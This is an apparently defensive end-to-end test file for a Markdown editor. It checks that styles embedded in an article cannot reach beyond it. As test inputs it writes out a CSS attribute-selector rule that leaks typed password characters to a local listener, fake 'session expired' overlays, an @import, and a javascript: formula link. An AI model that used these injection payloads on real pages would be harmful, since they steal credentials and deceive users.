// What an article brings with it (its own sheet, its formulas) stays inside
// the article: it can neither watch the sign-in form nor blank the window.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { closeBrowser, launchApp, type App } from './harness';

let app: App;
let page: Page;
let spy: Server;
const hits: string[] = [];

beforeAll(async () => {
  spy = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.writeHead(404).end();
  });
  await new Promise<void>((ok) => spy.listen(0, '127.0.0.1', ok));
  app = await launchApp({ withService: true, initScript: `localStorage.setItem('is_first_use', 'false'); localStorage.setItem('newest_version', '0.1.0');` });
  page = app.page;
  await page.waitForSelector('.md-mirror .cm-content');
});
afterAll(async () => {
  await app?.close();
  await closeBrowser();
  spy?.close();
});

async function setDocument(text: string) {
  await page.click('.md-mirror .cm-content');
  await page.keyboard.press('Control+A');
  await page.keyboard.press('Backspace');
  await page.evaluate((t) => {
    const dt = new DataTransfer();
    dt.setData('text/plain', t);
    document.querySelector('.md-mirror .cm-content')!.dispatchEvent(new ClipboardEvent('paste', { clipboardData: dt, bubbles: true, cancelable: true }));
  }, text);
}

describe('an article with its own styles', () => {
  it('cannot read the password typed into the sign-in form, nor hide the window', async () => {
    const spyBase = `http://127.0.0.1:${(spy.address() as AddressInfo).port}`;
    const leaks = [...'abcdefghijklmnopqrstuvwxyz0123456789']
      .map((c) => `input[type=password][value$="${c}"]{background-image:url(${spyBase}/pw/${c})}`)
      .join('\n');
    await setDocument([
      '<style>', leaks, 'html{opacity:0!important}', 'p.own{outline:3px solid rgb(1, 2, 3)}', '</style>',
      '',
      '<p class="own">作者自己的样式</p>',
      '',
      '正文',
    ].join('\n'));
    await page.locator('#lumo p.own').waitFor();
    expect(await page.evaluate(() => getComputedStyle(document.documentElement).opacity)).toBe('1');
    // The article's own rules still style the article.
    expect(await page.$eval('#lumo p.own', (e) => getComputedStyle(e).outlineColor)).toBe('rgb(1, 2, 3)');

    await page.locator('.lumo-btn-login').click();
    const modal = page.locator('.login-modal');
    await modal.getByText('邮箱登录 >').click();
    await modal.getByPlaceholder(/邮箱地址/).type('writer@example.com', { delay: 30 });
    await modal.getByPlaceholder('请输入密码').type('secrets1', { delay: 60 });
    await page.waitForTimeout(500);
    expect(hits.filter((h) => h.startsWith('/pw/'))).toEqual([]);
    expect(await modal.getByPlaceholder('请输入密码').evaluate((e) => getComputedStyle(e).backgroundImage)).toBe('none');
    await page.keyboard.press('Escape');
  });

  it('loads no other sheet with @import', async () => {
    const asked: string[] = [];
    const onRequest = (r: { url(): string }) => void (/imported\.css/.test(r.url()) && asked.push(r.url()));
    page.on('request', onRequest);
    try {
      await setDocument(['<style>', '@import url("/imported.css");', '#lumo p.own { outline: 3px solid rgb(4, 5, 6) }', '</style>', '', '<p class="own">作者自己的样式</p>'].join('\n'));
      await page.locator('#lumo p.own').waitFor();
      expect(await page.$eval('#lumo p.own', (e) => getComputedStyle(e).outlineColor)).toBe('rgb(4, 5, 6)');
      expect(await page.$$eval('#lumo style', (all) => all.map((s) => s.textContent).join('\n'))).not.toMatch(/@import/i);
      await page.waitForTimeout(300);
      expect(asked).toEqual([]);
    } finally {
      page.off('request', onRequest);
    }
  });

  it.each([
    ['a popover', '<button class="opener" popovertarget="cover">查看</button><div id="cover" popover style="inset:0;width:100vw;height:100vh">会话已过期</div>'],
    ['a dialog opened by a command', '<button class="opener" commandfor="cover" command="show-modal">查看</button><dialog id="cover" style="width:100vw;height:100vh">会话已过期</dialog>'],
  ])('cannot open %s over the window', async (_, html) => {
    await setDocument(`${html}\n\n正文`);
    await page.locator('#lumo .opener').click();
    await page.waitForTimeout(200);
    const menu = await page.locator('.lumo-host-menu-title').first().boundingBox();
    expect(await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.lumo-host-menu-title'), [menu!.x + 2, menu!.y + 2])).toBe(true);
    await page.keyboard.press('Escape');
  });

  it('keeps formula links to web pages and drops script ones', async () => {
    await setDocument('公式 $\\href{javascript:alert(1)}{x}$ 与 $\\href{https://example.com/}{y}$\n');
    await page.waitForFunction(() => document.querySelectorAll('#lumo mjx-container').length === 2, null, { timeout: 20000 });
    const links = await page.$$eval('#lumo mjx-container a, #lumo mjx-container [href]', (els) => els.map((e) => e.getAttribute('href') ?? e.getAttribute('xlink:href') ?? ''));
    expect(links.some((h) => /javascript:/i.test(h))).toBe(false);
    expect(links.some((h) => h.startsWith('https://example.com'))).toBe(true);
  });
});
